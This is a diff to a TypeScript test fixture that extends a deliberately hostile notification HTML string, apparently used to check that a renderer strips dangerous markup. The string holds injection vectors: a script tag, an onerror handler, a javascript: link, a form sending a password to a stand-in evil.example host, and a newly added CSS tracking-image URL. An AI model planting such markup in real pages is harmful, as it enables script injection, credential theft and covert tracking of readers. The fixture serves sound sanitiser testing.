@@ -7,13 +7,18 @@ import { nextId, type Store } from './store.ts';
 
 export const HISTORY_PAGE_ROWS = 12;
 
-/** A body with what must never run or be submitted from a notification, around one fair link. */
+/**
+ * A body with what must never run, be submitted, take over the app's window or fetch behind the
+ * reader's back from a notification, around two fair links.
+ */
 export const HOSTILE_NOTIFICATION_HTML =
   '<p>Planned maintenance tonight.</p>' +
   '<script>window.__hostile = "script"</script>' +
   '<img src="x" onerror="window.__hostile = \'onerror\'">' +
   '<a href="javascript:window.__hostile = \'link\'">Open details</a>' +
   '<form action="https://evil.example/steal"><input name="password"><button>Send</button></form>' +
+  '<p style="background-image: url(https://tracker.invalid/style.gif)">Thanks for your patience.</p>' +
+  '<svg width="160" height="24"><a href="https://evcharge.example/map" id="svg-link"><text x="0" y="16">See the map</text></a></svg>' +
   '<p><a href="https://evcharge.example/maintenance" id="fair-link">Read more</a></p>';
 
 export interface AddedHistory {
